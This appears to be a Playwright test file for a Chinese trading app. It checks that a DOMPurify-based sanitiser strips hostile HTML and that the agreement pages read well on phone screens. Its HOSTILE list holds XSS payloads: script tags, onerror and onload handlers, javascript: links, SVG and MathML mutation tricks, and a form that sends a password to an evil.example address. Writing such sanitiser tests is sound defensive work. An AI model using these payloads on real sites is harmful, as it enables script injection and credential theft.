// The agreements in Chromium: the sanitiser against hostile fragments in a real
// DOM (happy-dom cannot host DOMPurify faithfully), and the served texts read
// on a phone, from the about screen, at 375 and 320 px.
import { join } from 'node:path'
import { build } from 'esbuild'
import type { Page } from '@playwright/test'
import { root } from '../scripts/lib.mjs'
import { test, expect } from './fixtures'

/** src/common/util/richText.ts with DOMPurify, as a script that sets `window.richText`. */
async function sanitiserScript(): Promise<string> {
  // The build stays in memory: with write off, the result comes back in `outputFiles`. The iife
  // format together with `globalName` puts the module's exports on `window.richText`, which is
  // where `drawn` looks for `sanitizeRichText`. Bundling pulls the imports in, so one plain script
  // tag is enough.
  const out = await build({
    entryPoints: [join(root, 'src/common/util/richText.ts')],
    bundle: true,
    format: 'iife',
    globalName: 'richText',
    platform: 'browser',
    target: 'es2020',
    write: false,
    logLevel: 'silent',
  })
  // One entry point gives one output file, which the `!` relies on. A failed build rejects at the
  // await above and never gets here.
  return out.outputFiles[0]!.text
}

// Each payload sets window.hit when any of it runs; the text 前后 beside it must survive.
const HOSTILE: Array<[string, string]> = [
  ['a script', '<p>前后</p><script>window.hit = "script"</script>'],
  ['an error handler', '<img src="x" onerror="window.hit = \'onerror\'">前后'],
  ['a handler on a link', '<a href="https://ok.example/" onmouseover="window.hit = 1" onclick="window.hit = 1">前后</a>'],
  ['a javascript: link', '<a href="javascript:window.hit=1">前后</a>'],
  ['a javascript: link in disguise', '<a href=" JaVa&#x09;ScRiPt:window.hit=1">前后</a>'],
  ['a data: link', '<a href="data:text/html,<script>parent.hit=1</script>">前后</a>'],
  ['a data: picture', '<img src="data:image/svg+xml,<svg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22alert(1)%22/>">前后'],
  ['a relative address', '<a href="/api/user/center">前后</a><img src="/media/x.png">'],
  ['an iframe', '<iframe src="javascript:parent.hit=1" srcdoc="<script>parent.hit=1</script>"></iframe>前后'],
  ['a form', '<form action="https://evil.example/steal"><input name="pwd" autofocus onfocus="window.hit=1"><button formaction="javascript:window.hit=1">提交</button></form>前后'],
  ['a style attribute', '<p style="position:fixed;inset:0;z-index:9999;background:red">前后</p>'],
  ['a style sheet', '<style>body{display:none}</style>前后'],
  ['svg with onload', '<svg onload="window.hit=1"><circle r="9"/></svg>前后'],
  ['svg with a script', '<svg><script>window.hit=1</script></svg>前后'],
  ['svg animation of a link', '<svg><a><animate attributeName="href" values="javascript:window.hit=1"/><text y="20">x</text></a></svg>前后'],
  ['math mutation', '<math><mtext><table><mglyph><style><img src=x onerror="window.hit=1">'],
  // Left as harmless text inside the title, never as a picture.
  ['a closing-tag trick', '<p title="</p><img src=x onerror=window.hit=1>">前后</p>'],
  ['a noscript mutation', '<noscript><p title="</noscript><img src=x onerror=window.hit=1>">'],
  ['a template', '<template><img src=x onerror="window.hit=1"></template>前后'],
  ['a base and a meta refresh', '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">前后'],
  ['an object and an embed', '<object data="javascript:window.hit=1"></object><embed src="javascript:window.hit=1">前后'],
  ['names that shadow the document', '<img name="cookie" id="getElementById" src="https://ok.example/a.png">前后'],
  ['a class into the app\'s styles', '<p class="van-overlay">前后</p>'],
  ['a srcset', '<img srcset="javascript:window.hit=1 1x">前后'],
]

/**
 * An allowlist: an attribute missing here fails the hostile tests, so a newly kept attribute must
 * be added. `target`, `rel` and `loading` belong to it because the sanitiser adds them itself.
 * Names are in lower case, as `drawn` reports them.
 */
const ALLOWED_ATTRIBUTES = ['href', 'src', 'alt', 'title', 'target', 'rel', 'loading']
/**
 * A denylist, unlike the attributes: a tag that is not named here passes this check.
 */
const FORBIDDEN_TAGS = ['script', 'style', 'iframe', 'form', 'input', 'button', 'svg', 'math', 'object', 'embed', 'base', 'meta', 'template', 'noscript']

/** Sanitises `html` in the page, draws it, and reports what arrived. */
function drawn(page: Page, html: string) {
  // The callback runs in the browser and cannot see this module's variables, so `html` goes in as
  // an argument and only plain strings and arrays come back.
  return page.evaluate(async (dirty) => {
    const w = window as unknown as { hit?: unknown; richText: { sanitizeRichText(h: string): string } }
    // Cleared on every call, so that a draw reports only its own hit when one test draws several
    // fragments on the same page.
    w.hit = undefined
    const clean = w.richText.sanitizeRichText(dirty)
    const box = document.createElement('div')
    // Attached before it is filled, because autofocus needs an element that is in the document.
    document.body.append(box)
    // Scripts parsed through `innerHTML` do not execute, and nobody clicks or hovers here. Such
    // leftovers would leave `hit` unset, so the tags, attributes and addresses in the report have
    // to show them.
    box.innerHTML = clean
    // Let any handler that survived (onerror, onload, autofocus) have its chance.
    await new Promise((r) => setTimeout(r, 150))
    const elements = [...box.querySelectorAll('*')]
    // `getAttribute` gives an address as written, not resolved: "/api/user/center" stays relative
    // and so fails the http(s) check. Only `href` and `src` are read as addresses; a surviving
    // `srcset` shows up by its name among the attributes.
    const report = {
      clean,
      hit: w.hit ?? null,
      tags: [...new Set(elements.map((e) => e.tagName.toLowerCase()))],
      attributes: [...new Set(elements.flatMap((e) => [...e.attributes].map((a) => a.name.toLowerCase())))],
      addresses: elements.flatMap((e) => ['href', 'src'].map((n) => e.getAttribute(n)).filter((v): v is string => v !== null)),
      text: box.textContent ?? '',
    }
    box.remove()
    return report
  }, html)
}

test.describe('the sanitiser in Chromium', () => {
  test.beforeEach(async ({ page }) => {
    // The document comes first, since setting it replaces what the page held, including any script
    // tag added before.
    await page.setContent('<!doctype html><html><body></body></html>')
    await page.addScriptTag({ content: await sanitiserScript() })
  })

  test('keeps formatting, http(s) links (opened outside the app) and http(s) pictures', async ({ page }) => {
    const kept = '<h2>标题</h2><p>正文<strong>加粗</strong><em>强调</em><br>换行</p><ul><li>一</li></ul><ol><li>二</li></ol>'
    // Exact equality: this markup must come through unchanged, not merely look the same.
    expect((await drawn(page, kept)).clean).toBe(kept)
    const link = await drawn(page, '<a href="https://kavoro.example/help">帮助</a><img src="http://img.example/a.png" alt="图">')
    // The comparison also fixes the order of attributes, with the added ones after those already
    // present, and shows that a plain http picture keeps its scheme.
    expect(link.clean).toBe('<a href="https://kavoro.example/help" target="_blank" rel="noopener noreferrer">帮助</a><img src="http://img.example/a.png" alt="图" loading="lazy">')
  })

  // Each entry becomes a test of its own with a fresh page. The names must differ, because
  // Playwright refuses duplicate titles in a file.
  for (const [name, hostile] of HOSTILE) {
    test(`takes out ${name}`, async ({ page }) => {
      const r = await drawn(page, hostile)
      expect(r.hit, `nothing of it ran: ${r.clean}`).toBeNull()
      // Comparing the filtered list with an empty one makes a failure name the offending tags; the
      // cleaned markup is the message.
      expect(r.tags.filter((t) => FORBIDDEN_TAGS.includes(t)), r.clean).toEqual([])
      expect(r.attributes.filter((a) => !ALLOWED_ATTRIBUTES.includes(a)), r.clean).toEqual([])
      expect(r.addresses.filter((a) => !/^https?:\/\//i.test(a)), r.clean).toEqual([])
      // Guards against passing by dropping everything. The math and noscript mutations carry no
      // such text and skip this.
      if (hostile.includes('前后')) expect(r.text).toContain('前后')
    })
  }
})

test.describe('the agreements on a phone', () => {
  for (const width of [375, 320]) {
    test(`about → privacy policy and user agreement, readable at ${width} px`, async ({ page, baseUrl }, testInfo) => {
      await page.setViewportSize({ width, height: 700 })
      // The first load brings no DOMPurify; it comes with the first agreement.
      const scripts: Array<Promise<string>> = []
      // Registered before `goto`, or the first scripts would be missed. A body that cannot be read
      // counts as empty.
      page.on('response', (r) => { if (r.request().resourceType() === 'script') scripts.push(r.text().catch(() => '')) })
      // Looks at the scripts collected up to the moment of the call, so it can be asked before and
      // after an agreement opens. The text searched for is a DOMPurify option name, a property key
      // that minifying normally leaves alone.
      const holdsPurifier = async () => (await Promise.all(scripts)).some((body) => body.includes('ALLOWED_URI_REGEXP'))
      await page.goto(`${baseUrl}#/pages/my/aboutKvr/aboutUs`)
      const about = page.locator('.page:visible .about-us')
      await about.waitFor({ timeout: 8000 })
      await expect(about.locator('.about-us__version')).toHaveText(/^版本\d+\.\d+\.\d+$/)
      expect(await holdsPurifier(), 'no DOMPurify before an agreement opens').toBe(false)

      for (const [row, heading] of [['隐私政策', 'Kavoro隐私政策'], ['用户协议', 'Kavoro平台服务协议']] as const) {
        await about.getByText(row, { exact: true }).click()
        const body = page.locator('.page:visible .article-body')
        await expect(body.locator('h2')).toHaveText(heading, { timeout: 8000 })
        await expect(page.locator('.page:visible .system-bar__title')).toHaveText('交易平台')
        // A CJK character is about one em wide, so paragraph width divided by font size gives the
        // characters per line. At 320 px with 24 px of margin, 296 px of text at 16 px holds 18.5,
        // inside the 17 to 34 checked below.
        const layout = await body.evaluate((el) => {
          const p = el.querySelector('p')!
          const style = getComputedStyle(p)
          const box = el.getBoundingClientRect()
          return {
            sections: el.querySelectorAll('h3').length,
            items: el.querySelectorAll('li').length,
            raw: el.textContent!.includes('<h'),
            fontSize: parseFloat(style.fontSize),
            lineHeight: parseFloat(style.lineHeight) / parseFloat(style.fontSize),
            charsPerLine: p.getBoundingClientRect().width / parseFloat(style.fontSize),
            overflow: el.scrollWidth - el.clientWidth,
            pageOverflow: document.documentElement.scrollWidth - window.innerWidth,
            margin: box.width - p.getBoundingClientRect().width,
          }
        })
        expect(layout.sections, 'its sections are headings').toBeGreaterThanOrEqual(8)
        expect(layout.items, 'its lists are lists').toBeGreaterThan(10)
        expect(layout.raw, 'no markup shown as text').toBe(false)
        expect(layout.fontSize).toBeGreaterThanOrEqual(15)
        expect(layout.lineHeight).toBeGreaterThanOrEqual(1.6)
        expect(layout.charsPerLine, 'a CJK line of a comfortable length').toBeGreaterThanOrEqual(17)
        expect(layout.charsPerLine).toBeLessThanOrEqual(34)
        // The sum of both sides, so 12 px each when they are equal.
        expect(layout.margin, 'a small margin at both sides').toBeGreaterThanOrEqual(24)
        expect(layout.overflow, 'nothing wider than the screen').toBeLessThanOrEqual(0)
        // `innerWidth` includes a scrollbar if there is one, so the difference may be negative.
        expect(layout.pageOverflow).toBeLessThanOrEqual(0)
        // After the page's slide-in has ended.
        await page.waitForFunction(() => document.getAnimations().every((a) => a.playState !== 'running'))
        await page.screenshot({ path: testInfo.outputPath(`${row}-${width}.png`) })
        await page.goBack()
        // `about` is looked up anew at each use, so the same locator serves the next row once this
        // screen is visible again.
        await about.waitFor()
      }
      expect(await holdsPurifier(), 'DOMPurify came with the agreement').toBe(true)
    })
  }

  test('the permissions screen: a row in the browser says it cannot open app settings; a caption opens the rules in its place', async ({ page, baseUrl }) => {
    // Opened directly, so the stack starts with this one page; the count at the end depends on
    // that.
    await page.goto(`${baseUrl}#/pages/my/tips/system`)
    const screen = page.locator('.page:visible .system-permissions')
    await screen.waitFor({ timeout: 8000 })
    await screen.getByText('允许Kavoro代售访问相机', { exact: true }).click()
    await expect(page.locator('.van-toast')).toContainText('请在浏览器设置中管理权限')
    await screen.getByText('Kavoro代售相机权限使用规则', { exact: true }).click()
    await expect(page.locator('.page:visible .system-bar__title')).toHaveText('相机权限使用规则')
    await expect(page.locator('.page:visible .permission-rules p')).toHaveCount(2)
    // Counts hidden pages too, so a rules screen pushed on top would give 2. `count()` does not
    // retry, which is why it follows the waiting checks on the title and paragraphs.
    expect(await page.locator('.page').count(), 'the rules replaced the permissions screen').toBe(1)
  })
})
